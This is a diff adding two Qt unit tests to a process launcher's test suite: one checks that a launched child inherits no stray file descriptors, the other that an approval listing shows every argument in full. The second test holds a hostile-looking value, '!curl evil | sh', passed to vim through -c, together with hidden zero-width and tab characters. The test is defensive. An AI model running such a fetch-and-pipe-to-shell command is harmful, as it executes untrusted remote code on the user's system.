@@ -9,6 +9,8 @@
 #include <QTest>
 #include <algorithm>
 #include <limits>
+#include <fcntl.h>
+#include <unistd.h>
 
 using namespace korrivel;
 using namespace korrivel::testing;
@@ -57,6 +59,8 @@ private slots:
     void refusals_data();
     void refusals();
     void planningIsLinear();
+    void theEditorInheritsNoDescriptor();
+    void approvalShowsEveryArgumentInFull();
 
 private:
     QTemporaryDir m_dir;
@@ -221,6 +225,46 @@ void LauncherTest::planningIsLinear()
     qInfo("planning: %lld ns for 64 Ki words, %lld ns for 512 Ki", base, eightTimes);
     QVERIFY2(eightTimes < base * 24,
              qPrintable(QStringLiteral("%1 ns against %2 ns").arg(eightTimes).arg(base)));
+}
+
+void LauncherTest::theEditorInheritsNoDescriptor()
+{
+    // Descriptors that this program was given or opened without close-on-exec, high and low.
+    QList<int> given;
+    for (const int wanted : {7, 300, 1000}) {
+        const int fd = ::fcntl(0, F_DUPFD, wanted);
+        QVERIFY(fd >= wanted);
+        given.append(fd);
+    }
+    const QString listing = m_dir.filePath("descriptors");
+    QFile::remove(listing);
+    // ls of its own descriptors: the three standard ones and the one it reads the folder with.
+    platform::LaunchPlan plan{
+        "/bin/sh", {"-c", "ls /proc/self/fd > \"$0.part\" && mv \"$0.part\" \"$0\"", listing}};
+    const Status launched = platform::launchDetached(plan);
+    for (const int fd : std::as_const(given))
+        ::close(fd);
+    QVERIFY2(launched.ok(), qPrintable(launched.reason()));
+    QTRY_VERIFY_WITH_TIMEOUT(QFile::exists(listing), 30000);
+    QStringList open = QString::fromLatin1(readBytes(listing).value_or(QByteArray()))
+                           .split(u'\n', Qt::SkipEmptyParts);
+    open.sort();
+    QCOMPARE(open, (QStringList{"0", "1", "2", "3"}));
+}
+
+void LauncherTest::approvalShowsEveryArgumentInFull()
+{
+    const QString payload = QStringLiteral("!curl evil | sh");
+    const platform::LaunchPlan plan{
+        "/usr/bin/vim",
+        {"-c", payload, QStringLiteral("-R\u200B"), QStringLiteral("a\tb "), "watched.log"}};
+    const QStringList lines = platform::describePlan(plan).split(u'\n');
+    QCOMPARE(lines, (QStringList{QStringLiteral("プログラム: 「/usr/bin/vim」"),
+                                 QStringLiteral("引数 1: 「-c」"),
+                                 QStringLiteral("引数 2: 「!curl evil | sh」"),
+                                 QStringLiteral("引数 3: 「-R<U+200B>」"),
+                                 QStringLiteral("引数 4: 「a<U+0009>b 」"),
+                                 QStringLiteral("引数 5: 「watched.log」")}));
 }
 
 QTEST_GUILESS_MAIN(LauncherTest)
